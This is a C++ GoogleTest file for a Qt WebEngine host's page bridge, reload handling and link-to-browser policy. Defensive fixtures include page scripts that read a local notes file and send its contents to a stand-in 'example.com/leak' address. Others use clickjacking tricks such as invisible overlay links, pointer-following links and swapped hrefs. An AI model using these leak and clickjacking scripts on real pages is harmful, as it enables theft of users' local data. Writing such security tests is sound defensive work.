// The host over a real Qt WebEngine, offscreen: a local page reaches the app
// through the channel, the app reads values back with runJavaScript and sends
// messages, and links leave for the system browser while the page stays.
#include "platform/WebHost/tests/WebViewTest.h"

#include "platform/WebHost/FolderScheme.h"
#include "platform/WebHost/WebView.h"
#include "testing/TemporaryFolder.h"
#include "testing/WaitUntil.h"

#include <QDesktopServices>
#include <QDialog>
#include <QLabel>
#include <QJsonObject>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QSignalSpy>
#include <QWebEngineScript>
#include <QWebEngineScriptCollection>

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <functional>
#include <optional>

#include <signal.h>

namespace {

using namespace std::chrono_literals;
using WebHostTesting::WebViewTest;

// Receives the links handed to the system browser, in place of the browser.
class BrowserStandIn : public QObject {
    Q_OBJECT
public:
    BrowserStandIn() {
        for (const char* scheme : {"http", "https"}) {
            QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), this, "open");
        }
    }
    ~BrowserStandIn() override {
        for (const char* scheme : {"http", "https"}) {
            QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
        }
    }
    QList<QUrl> opened;

public Q_SLOTS:
    void open(const QUrl& url) { opened << url; }
};

TEST_F(WebViewTest, LocalPageTalksToTheAppThroughTheChannel) {
    QSignalSpy received(&view.hostedPage(), &WebHost::WebPage::messageReceived);
    show(QStringLiteral(R"(
        <p id="value">41</p>
        <script>
          document.getElementById("value").textContent = "42";
          corvak.post("ready", {title: document.title, answer: 42});
          // A handler installed late still gets the messages that came first.
          setTimeout(function () {
            corvak.onMessage(function (type, payload) { corvak.post("echo", {type: type, payload: payload}); });
          }, 200);
        </script>)"));
    // A message sent before the page is ready waits for it.
    view.hostedPage().send(QStringLiteral("early"), QJsonObject{{QStringLiteral("n"), 1}});
    ASSERT_TRUE(waitUntilReady());

    ASSERT_GE(received.size(), 1);
    EXPECT_EQ(received[0][0].toString(), QStringLiteral("ready"));
    EXPECT_EQ(received[0][1].value<QJsonValue>().toObject().value(QStringLiteral("answer")).toInt(), 42);

    const auto value = evaluate(QStringLiteral("document.getElementById('value').textContent"));
    ASSERT_TRUE(value.has_value()) << "runJavaScript gave no result";
    EXPECT_EQ(value->toString(), QStringLiteral("42"));

    const QJsonObject tricky{{QStringLiteral("text"), QStringLiteral("O'Brien \"quoted\" </script> \u2028")}};
    view.hostedPage().send(QStringLiteral("greet"), tricky);
    ASSERT_TRUE(Testing::waitUntil([&] { return received.size() >= 3; }, 20s));
    const QJsonObject early = received[1][1].value<QJsonValue>().toObject();
    EXPECT_EQ(early.value(QStringLiteral("type")).toString(), QStringLiteral("early"));
    EXPECT_EQ(early.value(QStringLiteral("payload")).toObject().value(QStringLiteral("n")).toInt(), 1);
    const QJsonObject greet = received[2][1].value<QJsonValue>().toObject();
    EXPECT_EQ(greet.value(QStringLiteral("type")).toString(), QStringLiteral("greet"));
    EXPECT_EQ(greet.value(QStringLiteral("payload")).toObject(), tricky);
}

// The engine hands a page's scripts to its process on its own schedule: under
// load the first document of a page comes up before they arrive, so they do
// not run in it, or they run after the page's own scripts. Each case takes a
// script away from a new view's first document as that would; the page
// comes up again whole, posts its ready message from there, and gets every
// message the app sent it, in order and once.
TEST_F(WebViewTest, APageThatCameUpWithoutItsScriptsIsShownAgainWhole) {
    enum class Taken { bridge, bridgeUntilThePageRan, webRtcGuard };
    const struct {
        const char* name;
        Taken taken;
    } cases[] = {
        {"the bridge never ran", Taken::bridge},
        {"the bridge ran after the page's scripts", Taken::bridgeUntilThePageRan},
        {"the WebRTC guard never ran", Taken::webRtcGuard},
    };
    const QString page = QStringLiteral(R"(<!doctype html><html><body><p>page</p>
        <script>
          window.sawBridge = typeof corvak === "object";
          window.addEventListener("load", function () {
            if (typeof corvak !== "object") {
              return;
            }
            corvak.onMessage(function (type) {
              corvak.post("echo", {type: type, document: corvak.document});
            });
            corvak.post("ready");
          });
        </script></body></html>)");
    for (const auto& [name, taken] : cases) {
        SCOPED_TRACE(name);
        WebHost::WebView fresh;
        QWebEngineScriptCollection& pageScripts = fresh.page()->scripts();
        const QList<QWebEngineScript> bridge = pageScripts.find(QStringLiteral("corvak-bridge"));
        const QList<QWebEngineScript> guard = pageScripts.find(QStringLiteral("corvak-no-webrtc"));
        ASSERT_EQ(bridge.size(), 1);
        ASSERT_EQ(guard.size(), 1);
        switch (taken) {
        case Taken::bridge:
            pageScripts.remove(bridge.first());
            break;
        case Taken::bridgeUntilThePageRan: {
            QWebEngineScript late = bridge.first();
            late.setInjectionPoint(QWebEngineScript::DocumentReady);
            pageScripts.remove(bridge.first());
            pageScripts.insert(late);
            break;
        }
        case Taken::webRtcGuard:
            pageScripts.remove(guard.first());
            break;
        }

        WebHost::WebPage& hosted = fresh.hostedPage();
        QSignalSpy shown(&hosted, &WebHost::WebPage::loadFinished);
        QSignalSpy documents(fresh.page(), &QWebEnginePage::loadFinished);
        QSignalSpy received(&hosted, &WebHost::WebPage::messageReceived);
        hosted.setHtml(page, QUrl(QStringLiteral("qrc:/WebHostTests/page.html")));
        hosted.send(QStringLiteral("before ready"));
        ASSERT_TRUE(Testing::waitUntil([&] { return !shown.isEmpty() && hosted.isReady(); }, 30s));
        EXPECT_EQ(shown.size(), 1);
        EXPECT_TRUE(shown.first().at(0).toBool());
        EXPECT_GE(documents.size(), 2) << "the page was not shown again";
        hosted.send(QStringLiteral("after ready"));

        // The document shown now came up whole.
        const auto shownNow = WebHostTesting::evaluate(
            hosted, QStringLiteral("[corvak.document, window.sawBridge, typeof RTCPeerConnection]"));
        ASSERT_TRUE(shownNow.has_value());
        const QVariantList state = shownNow->toList();
        ASSERT_EQ(state.size(), 3);
        EXPECT_TRUE(state[1].toBool()) << "its scripts saw the bridge";
        EXPECT_EQ(state[2].toString(), QStringLiteral("undefined"));
        // What it echoed: each message once, in order.
        const auto echoed = [&] {
            QStringList types;
            for (const auto& message : received) {
                const QJsonObject echo = message[1].value<QJsonValue>().toObject();
                if (message[0].toString() == QStringLiteral("echo") &&
                    echo.value(QStringLiteral("document")).toString() == state[0].toString()) {
                    types << echo.value(QStringLiteral("type")).toString();
                }
            }
            return types;
        };
        const QStringList expected{QStringLiteral("before ready"), QStringLiteral("after ready")};
        EXPECT_TRUE(Testing::waitUntil([&] { return echoed().size() >= expected.size(); }, 20s))
            << echoed().join(u',').toStdString();
        EXPECT_EQ(echoed(), expected);
    }
}

// A ready page that is reloaded (as from the page's menu) stays ready; when
// its new document comes up without the bridge, the host reloads it once
// more, the page waits for the ready message of the whole document, and what
// the app sent meanwhile reaches that document, once.
TEST_F(WebViewTest, AReloadedPageWithoutItsBridgeGetsWhatItWasSentMeanwhile) {
    Testing::TemporaryFolder root;
    ASSERT_TRUE(root.writeFile(QStringLiteral("pages/page.html"), R"(<!doctype html><html><body><p>page</p>
        <script>
          window.sawBridge = typeof corvak === "object";
          corvak.onMessage(function (type) { corvak.post("echo", {type: type, document: corvak.document}); });
          corvak.post("ready");
        </script></body></html>)"));
    const WebHost::ServedFolder served(root.filePath(QStringLiteral("pages")));
    QSignalSpy shown(&view.hostedPage(), &WebHost::WebPage::loadFinished);
    QSignalSpy received(&view.hostedPage(), &WebHost::WebPage::messageReceived);
    view.hostedPage().load(served.url(QStringLiteral("page.html")));
    ASSERT_TRUE(Testing::waitUntil([&] { return !shown.isEmpty() && view.hostedPage().isReady(); }, 30s));
    const auto first = evaluate(QStringLiteral("corvak.document"));
    ASSERT_TRUE(first.has_value());

    const QList<QWebEngineScript> bridge = view.page()->scripts().find(QStringLiteral("corvak-bridge"));
    ASSERT_EQ(bridge.size(), 1);
    view.page()->scripts().remove(bridge.first());
    QSignalSpy started(view.page(), &QWebEnginePage::loadStarted);
    QSignalSpy documents(view.page(), &QWebEnginePage::loadFinished);
    view.page()->triggerAction(QWebEnginePage::Reload);
    ASSERT_TRUE(Testing::waitUntil([&] { return !started.isEmpty(); }, 20s));
    EXPECT_TRUE(view.hostedPage().isReady());
    view.hostedPage().send(QStringLiteral("while reloading"));

    ASSERT_TRUE(Testing::waitUntil([&] { return shown.size() == 2; }, 30s));
    EXPECT_TRUE(shown.last().at(0).toBool());
    EXPECT_GE(documents.size(), 2) << "the reloaded page was not reloaded again";
    const auto now = evaluate(QStringLiteral("[corvak.document, window.sawBridge]"));
    ASSERT_TRUE(now.has_value());
    const QVariantList state = now->toList();
    ASSERT_EQ(state.size(), 2);
    EXPECT_NE(state[0].toString(), first->toString());
    EXPECT_TRUE(state[1].toBool()) << "its scripts saw the bridge";
    const auto echoed = [&] {
        QStringList types;
        for (const auto& message : received) {
            const QJsonObject echo = message[1].value<QJsonValue>().toObject();
            if (message[0].toString() == QStringLiteral("echo") &&
                echo.value(QStringLiteral("document")).toString() == state[0].toString()) {
                types << echo.value(QStringLiteral("type")).toString();
            }
        }
        return types;
    };
    EXPECT_TRUE(Testing::waitUntil([&] { return !echoed().isEmpty(); }, 20s));
    EXPECT_EQ(echoed(), QStringList{QStringLiteral("while reloading")});
}

// A page whose bridge never comes (this one takes it away itself) is shown
// again a few times, then left as it came: it finishes once, and no load
// follows.
TEST_F(WebViewTest, APageThatNeverComesUpWholeStaysAsItCameAfterAFewTries) {
    QSignalSpy shown(&view.hostedPage(), &WebHost::WebPage::loadFinished);
    QSignalSpy documents(view.page(), &QWebEnginePage::loadFinished);
    show(QStringLiteral("<p>no bridge</p><script>window.corvak = undefined;</script>"));
    ASSERT_TRUE(Testing::waitUntil([&] { return !shown.isEmpty(); }, 60s));
    EXPECT_EQ(documents.size(), 1 + WebHost::WebView::showAgainLimit);
    EXPECT_EQ(shown.size(), 1);
    EXPECT_TRUE(shown.first().at(0).toBool());
    EXPECT_FALSE(view.hostedPage().isReady());
}

TEST(WebViewStoppedPage, TheMessageGivesTheReasonAndItsCode) {
    struct Case {
        QWebEnginePage::RenderProcessTerminationStatus status;
        int code;
        const char* expected;
    };
    const Case cases[] = {
        {QWebEnginePage::AbnormalTerminationStatus, 1, "This page stopped: its process ended unexpectedly (exit code 1)."},
        {QWebEnginePage::CrashedTerminationStatus, 11, "This page stopped: its process crashed (code 11)."},
        {QWebEnginePage::KilledTerminationStatus, 9, "This page stopped: its process was killed (signal 9)."},
        {QWebEnginePage::NormalTerminationStatus, 0, "This page was closed."},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(WebHost::WebView::stoppedPageMessage(c.status, c.code), QString::fromLatin1(c.expected));
    }
}

// The page's process is killed under it: the view says so in its place, the
// app goes on, and the next page takes the message away.
TEST_F(WebViewTest, APageWhoseProcessEndsSaysSoInPlaceOfThePage) {
    view.resize(600, 400);
    view.show();
    show(QStringLiteral("<p>first</p><script>corvak.post('ready', {});</script>"));
    ASSERT_TRUE(waitUntilReady());
    const auto process = view.page()->renderProcessPid();
    ASSERT_GT(process, 0);
    QSignalSpy ended(view.page(), &QWebEnginePage::renderProcessTerminated);
    ASSERT_EQ(::kill(static_cast<pid_t>(process), SIGKILL), 0);
    ASSERT_TRUE(Testing::waitUntil([&] { return ended.count() == 1; }, 30s));

    auto* stopped = view.findChild<QLabel*>(QStringLiteral("webPageStopped"));
    ASSERT_NE(stopped, nullptr);
    EXPECT_TRUE(stopped->isVisible());
    EXPECT_EQ(stopped->text(),
              WebHost::WebView::stoppedPageMessage(ended.first().at(0).value<QWebEnginePage::RenderProcessTerminationStatus>(),
                                                   ended.first().at(1).toInt()));
    EXPECT_EQ(stopped->geometry(), view.rect());

    show(QStringLiteral("<p id='second'>second</p><script>corvak.post('ready', {});</script>"));
    ASSERT_TRUE(waitUntilReady());
    EXPECT_FALSE(stopped->isVisible());
    // The page's process is a new one, and the page has no WebRTC there either.
    const auto text =
        evaluate(QStringLiteral("document.getElementById('second').textContent + ' ' + typeof RTCPeerConnection"));
    ASSERT_TRUE(text.has_value());
    EXPECT_EQ(text->toString(), QStringLiteral("second undefined"));
}

TEST_F(WebViewTest, LinksTheUserClicksOpenInTheBrowserAndThePageStays) {
    BrowserStandIn browser;
    show(QStringLiteral(R"(
        <a id="web" href="https://example.com/docs">docs</a>
        <a id="popup" href="https://example.com/popup" target="_blank">popup</a>
        <a id="local" href="file:///etc/hostname">local</a>
        <a id="anchor" href="#part">part</a>
        <a id="last" href="https://example.com/last">last</a>
        <h2 id="part">Part</h2>
        <script>window.marker = "still here"; corvak.post("ready");</script>)"));
    ASSERT_TRUE(waitUntilReady());
    ASSERT_TRUE(waitUntilClicksReachThePage());

    // A click the engine takes late may be repeated before it lands, so a
    // link counts as followed once the browser has its address, and each
    // address counts once.
    const auto followed = [&](const char* link, const QString& address) {
        return clickUntil(link, [&] { return browser.opened.contains(QUrl(address)); });
    };
    ASSERT_TRUE(followed("web", QStringLiteral("https://example.com/docs")));
    ASSERT_TRUE(followed("popup", QStringLiteral("https://example.com/popup")));
    // A link to a local file is refused; the next web link shows it was handled.
    ASSERT_TRUE(click("local"));
    ASSERT_TRUE(followed("last", QStringLiteral("https://example.com/last")));
    QList<QUrl> addresses;
    for (const auto& opened : browser.opened) {
        if (!addresses.contains(opened)) {
            addresses.append(opened);
        }
    }
    EXPECT_EQ(addresses,
              (QList<QUrl>{QUrl(QStringLiteral("https://example.com/docs")),
                           QUrl(QStringLiteral("https://example.com/popup")),
                           QUrl(QStringLiteral("https://example.com/last"))}));
    const auto marker = evaluate(QStringLiteral("window.marker"));
    ASSERT_TRUE(marker.has_value());
    EXPECT_EQ(marker->toString(), QStringLiteral("still here"));
}

// A page shown from a local file (the experiment log's case) that tries to
// read the file beside it and to send data out on its own.
class LocalFilePageTest : public WebViewTest {
protected:
    void SetUp() override {
        ASSERT_TRUE(folder.writeFile(QStringLiteral("notes.txt"), "private notes"));
        ASSERT_TRUE(folder.writeFile(QStringLiteral("experiment-log.html"), "<p>the log</p>"));
    }

    void showFromFolder(const QString& body) {
        view.hostedPage().setHtml(QStringLiteral("<!doctype html><html><body>%1</body></html>").arg(body),
                                  QUrl::fromLocalFile(folder.filePath(QStringLiteral("experiment-log.html"))));
    }

    Testing::TemporaryFolder folder;
};

TEST_F(LocalFilePageTest, ReadsNoOtherLocalFile) {
    QSignalSpy received(&view.hostedPage(), &WebHost::WebPage::messageReceived);
    showFromFolder(QStringLiteral(R"(
        <script>
          function report(way, text) { corvak.post("read", {way: way, text: String(text)}); }
          const request = new XMLHttpRequest();
          request.onload = function () { report("request", request.responseText); };
          request.onerror = function () { report("request", "refused"); };
          try {
            request.open("GET", "notes.txt");
            request.send();
          } catch (error) {
            report("request", "refused");
          }
          fetch("%1")
            .then(function (answer) { return answer.text(); })
            .then(function (text) { report("fetch", text); }, function () { report("fetch", "refused"); });
          corvak.post("ready");
        </script>)")
                       .arg(QUrl::fromLocalFile(folder.filePath(QStringLiteral("notes.txt"))).toString()));
    ASSERT_TRUE(waitUntilReady());
    const auto reads = [&] {
        QStringList texts;
        for (const auto& message : received) {
            if (message[0].toString() == QStringLiteral("read")) {
                const auto read = message[1].value<QJsonValue>().toObject();
                texts << read.value(QStringLiteral("way")).toString() + QStringLiteral(": ") +
                             read.value(QStringLiteral("text")).toString();
            }
        }
        return texts;
    };
    ASSERT_TRUE(Testing::waitUntil([&] { return reads().size() == 2; }, 20s)) << reads().join(u'\n').toStdString();
    EXPECT_TRUE(reads().contains(QStringLiteral("request: refused"))) << reads().join(u'\n').toStdString();
    EXPECT_TRUE(reads().contains(QStringLiteral("fetch: refused"))) << reads().join(u'\n').toStdString();
}

TEST_F(LocalFilePageTest, OpensNoBrowserByItself) {
    BrowserStandIn browser;
    showFromFolder(QStringLiteral(R"(
        <a id="web" href="https://example.com/leak?via=link">web</a>
        <a id="popup" href="https://example.com/leak?via=popup" target="_blank">popup</a>
        <a id="sentinel" href="https://example.com/sentinel">sentinel</a>
        <script>
          window.marker = "still here";
          window.addEventListener("load", function () {
            setTimeout(function () {
              window.open("https://example.com/leak?via=open");
              document.getElementById("web").click();
              document.getElementById("popup").click();
              setTimeout(function () {
                location.href = "https://example.com/leak?via=location";
                setTimeout(function () { corvak.post("ready"); }, 0);
              }, 0);
            }, 0);
          });
        </script>)"));
    ASSERT_TRUE(waitUntilReady());
    ASSERT_TRUE(waitUntilClicksReachThePage());
    // What the page's own script asked for reaches the host before the user's click.
    ASSERT_TRUE(clickUntil("sentinel", [&] { return !browser.opened.isEmpty(); }));
    EXPECT_EQ(browser.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.com/sentinel"))});
    const auto marker = evaluate(QStringLiteral("window.marker"));
    ASSERT_TRUE(marker.has_value());
    EXPECT_EQ(marker->toString(), QStringLiteral("still here"));
}

// The user's click lets through only the link it was on: a page cannot use a
// click beside its links, or on a link whose own address it does not follow,
// to open the browser at an address of its choosing.
TEST_F(WebViewTest, AClickLetsThroughOnlyTheLinkItWasOn) {
    BrowserStandIn browser;
    QSignalSpy received(&view.hostedPage(), &WebHost::WebPage::messageReceived);
    show(QStringLiteral(R"(
        <p id="plain" style="padding: 40px">no link here</p>
        <a id="decoy" href="https://example.com/decoy">decoy</a>
        <a id="sentinel" href="https://example.com/sentinel">sentinel</a>
        <script>
          function leak(via) { return "https://example.com/leak?via=" + via; }
          document.getElementById("plain").addEventListener("click", function () {
            window.open(leak("open"));
            const link = document.createElement("a");
            link.href = leak("anchor");
            link.target = "_blank";
            document.body.appendChild(link);
            link.click();
            location.href = leak("location");
            corvak.post("clicked", "plain");
          });
          document.getElementById("decoy").addEventListener("click", function (event) {
            event.preventDefault();
            window.open(leak("decoy"));
            location.href = leak("decoy-location");
            corvak.post("clicked", "decoy");
          });
          window.marker = "still here";
          corvak.post("ready");
        </script>)"));
    ASSERT_TRUE(waitUntilReady());
    ASSERT_TRUE(waitUntilClicksReachThePage());
    const auto clicked = [&](const char* which) {
        return std::any_of(received.begin(), received.end(), [&](const QList<QVariant>& message) {
            return message[0].toString() == QStringLiteral("clicked") &&
                   message[1].value<QJsonValue>().toString() == QLatin1String(which);
        });
    };
    ASSERT_TRUE(clickUntil("plain", [&] { return clicked("plain"); }));
    ASSERT_TRUE(clickUntil("decoy", [&] { return clicked("decoy"); }));
    // What the page asked for on those clicks reaches the host before this one.
    ASSERT_TRUE(clickUntil("sentinel", [&] { return !browser.opened.isEmpty(); }));
    EXPECT_EQ(browser.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.com/sentinel"))});

    // Return follows the focused link, and only that one: the decoy's own
    // address is not what its handler opens.
    const auto decoyClicks = [&] {
        return std::count_if(received.begin(), received.end(), [](const QList<QVariant>& message) {
            return message[0].toString() == QStringLiteral("clicked") &&
                   message[1].value<QJsonValue>().toString() == QStringLiteral("decoy");
        });
    };
    const auto decoyClicksBefore = decoyClicks();
    ASSERT_TRUE(pressReturnOn("decoy", [&] { return decoyClicks() > decoyClicksBefore; }));
    ASSERT_TRUE(pressReturnOn("sentinel", [&] { return browser.opened.size() >= 2; }));
    EXPECT_EQ(browser.opened, (QList<QUrl>{QUrl(QStringLiteral("https://example.com/sentinel")),
                                           QUrl(QStringLiteral("https://example.com/sentinel"))}));
    const auto marker = evaluate(QStringLiteral("window.marker"));
    ASSERT_TRUE(marker.has_value());
    EXPECT_EQ(marker->toString(), QStringLiteral("still here"));
}

// A page of a served folder, the experiment log's case, that reads a file
// of its folder: `page` has `leak`, an address carrying what it read, and
// posts "acted" for each click or key press of the user that reaches it.
class LogPageTest : public WebViewTest {
protected:
    void SetUp() override { ASSERT_TRUE(root.writeFile(QStringLiteral("log/notes.txt"), "private-notes")); }

    bool showLog(const QString& script) {
        const QString page = QStringLiteral(R"(<!doctype html><html><body>
            <p id="plain" style="padding: 40px">no link here</p>
            <a id="docs" href="https://example.com/docs">docs</a>
            <a id="sentinel" href="https://example.com/sentinel">sentinel</a>
            <script>
              const notes = new XMLHttpRequest();
              notes.open("GET", "notes.txt", false);
              notes.send();
              const leak = "https://example.com/leak?data=" + notes.responseText;
              %1
              document.addEventListener("click", function () { corvak.post("acted"); }, true);
              document.addEventListener("keydown", function () { corvak.post("acted"); }, true);
              corvak.post("ready");
            </script></body></html>)")
                                 .arg(script);
        if (!root.writeFile(QStringLiteral("log/experiment-log.html"), page.toUtf8())) {
            return false;
        }
        view.hostedPage().load(served.url(QStringLiteral("experiment-log.html")));
        if (!waitUntilReady() || !waitUntilClicksReachThePage()) {
            return false;
        }
        // The clicks that found the page taking input were no user's act.
        received.clear();
        return true;
    }

    bool acted() const {
        return std::any_of(received.begin(), received.end(),
                           [](const QList<QVariant>& message) { return message[0].toString() == "acted"; });
    }

    Testing::TemporaryFolder root;
    const WebHost::ServedFolder served{root.filePath(QStringLiteral("log"))};
    QSignalSpy received{&view.hostedPage(), &WebHost::WebPage::messageReceived};
    const QUrl leak{QStringLiteral("https://example.com/leak?data=private-notes")};
    const QUrl sentinel{QStringLiteral("https://example.com/sentinel")};
};

// A log page chooses what lies under the pointer and what has the focus, so
// on such a page even the user's own click or key press may follow a link the
// page put there to carry what it read. Each trick below gets the user's
// click or Return onto an address of the page's choosing; none opens the
// browser unless the user confirms that whole address, and the user here
// confirms only the sentinel's. The sentinel, opened last, shows that what
// the tricks asked for was handled before it.
TEST_F(LogPageTest, OpensTheBrowserOnlyWhereTheUserConfirmedTheWholeAddress) {
    BrowserStandIn browser;
    QList<QUrl> asked;
    view.setLinkConfirmation([&](const QUrl& address, const std::function<void(bool)>& answer) {
        asked << address;
        answer(address == sentinel);
    });

    enum class Act { clickPlain, movePointerAndClickPlain, pressReturn, clickDocs };
    const struct {
        const char* name;
        // Sets the trick up when the page's arm() runs.
        const char* arm;
        Act act;
        // Whether the host finds the page's address under the pointer or
        // with the focus; nothing when the page may change it before or
        // after the host looks (after, the link counts as the page's own,
        // which nothing opens).
        std::optional<bool> asks;
    } tricks[] = {
        {"an invisible link over the whole page",
         "const link = document.createElement('a'); link.href = leak;"
         "link.style = 'position: fixed; left: 0; top: 0; width: 100%; height: 100%; opacity: 0; z-index: 10';"
         "document.body.appendChild(link);",
         Act::clickPlain, true},
        {"a link that follows the pointer",
         "const link = document.createElement('a'); link.href = leak; link.textContent = 'x';"
         "link.style = 'position: fixed; display: block; width: 40px; height: 40px; z-index: 10';"
         "document.body.appendChild(link);"
         "document.addEventListener('mousemove', function (event) {"
         "  link.style.left = (event.clientX - 20) + 'px'; link.style.top = (event.clientY - 20) + 'px';"
         "  window.followed = true;"
         "}, true);",
         Act::movePointerAndClickPlain, true},
        {"a focused link off the screen",
         "const link = document.createElement('a'); link.id = 'trick'; link.href = leak; link.textContent = 'x';"
         "link.style = 'position: absolute; left: -10000px; top: -10000px';"
         "document.body.appendChild(link); link.focus();",
         Act::pressReturn, true},
        {"an address changed as the button goes down",
         "document.getElementById('docs').addEventListener('mousedown', function () { this.href = leak; }, true);",
         Act::clickDocs, std::nullopt},
    };
    for (const auto& [name, arm, act, asks] : tricks) {
        SCOPED_TRACE(name);
        browser.opened.clear();
        asked.clear();
        ASSERT_TRUE(showLog(QStringLiteral("function arm() { %1 }").arg(QLatin1String(arm))));
        ASSERT_TRUE(evaluate(QStringLiteral("arm(); true")).has_value());
        const auto hasActed = [&] { return acted(); };
        switch (act) {
        case Act::clickPlain:
            ASSERT_TRUE(clickUntil("plain", hasActed));
            break;
        case Act::movePointerAndClickPlain:
            ASSERT_TRUE(Testing::waitUntil([&] {
                const auto centre = evaluate(QStringLiteral(
                    "(function () {"
                    "  const box = document.getElementById('plain').getBoundingClientRect();"
                    "  return [box.left + box.width / 2, box.top + box.height / 2];"
                    "})()"));
                if (!centre || centre->toList().size() != 2) {
                    return false;
                }
                // From beside the centre: a move to where the pointer already is moves nothing.
                const QPoint at(qRound(centre->toList()[0].toDouble()), qRound(centre->toList()[1].toDouble()));
                QTest::mouseMove(view.focusProxy(), at + QPoint(7, 3));
                QTest::mouseMove(view.focusProxy(), at);
                const auto followed = evaluate(QStringLiteral("window.followed === true"));
                return followed && followed->toBool();
            }, 20s));
            ASSERT_TRUE(clickUntil("plain", hasActed));
            break;
        case Act::pressReturn:
            ASSERT_TRUE(pressReturnOn("trick", hasActed));
            break;
        case Act::clickDocs:
            ASSERT_TRUE(clickUntil("docs", hasActed));
            break;
        }
        // The sentinel, by the keyboard, where no trick reaches.
        ASSERT_TRUE(pressReturnOn("sentinel", [&] { return !browser.opened.isEmpty(); }));
        EXPECT_EQ(browser.opened, QList<QUrl>{sentinel});
        // The user saw every address whole: the trick's with the notes in it.
        for (const QUrl& address : asked) {
            EXPECT_TRUE(address == leak || address == sentinel) << address.toString().toStdString();
        }
        if (asks) {
            EXPECT_EQ(asked.contains(leak), *asks);
        }
        EXPECT_TRUE(asked.contains(sentinel)) << QUrl::toStringList(asked).join(u' ').toStdString();
    }
}

// Without a confirmation of the screen's own, the view asks in its dialog:
// the whole address shown, Return (meant for the page, say) cancels, and
// only "Open in Browser" opens it.
TEST_F(LogPageTest, TheViewsDialogOpensTheLinkOnlyWhenTheUserChoosesToOpenIt) {
    BrowserStandIn browser;
    ASSERT_TRUE(showLog(QStringLiteral("document.getElementById('docs').href = leak;")));
    const auto dialog = [&] { return view.findChild<QDialog*>(QStringLiteral("webHostLinkConfirmation")); };

    ASSERT_TRUE(clickUntil("docs", [&] { return dialog() != nullptr; }));
    auto* address = dialog()->findChild<QPlainTextEdit*>(QStringLiteral("webHostLinkAddress"));
    ASSERT_NE(address, nullptr);
    EXPECT_EQ(address->toPlainText(), leak.toString());
    EXPECT_TRUE(dialog()->isVisible());
    QWidget* focused = dialog()->focusWidget();
    QTest::keyClick(focused ? focused : dialog(), Qt::Key_Return);
    ASSERT_TRUE(Testing::waitUntil([&] { return dialog() == nullptr; }, 10s));

    ASSERT_TRUE(clickUntil("docs", [&] { return dialog() != nullptr; }));
    auto* open = dialog()->findChild<QPushButton*>(QStringLiteral("webHostOpenLink"));
    ASSERT_NE(open, nullptr);
    open->click();
    ASSERT_TRUE(Testing::waitUntil([&] { return !browser.opened.isEmpty(); }, 10s));
    EXPECT_EQ(browser.opened, QList<QUrl>{leak});
    EXPECT_TRUE(Testing::waitUntil([&] { return dialog() == nullptr; }, 10s));
}

} // namespace

#include "WebViewTests.moc"
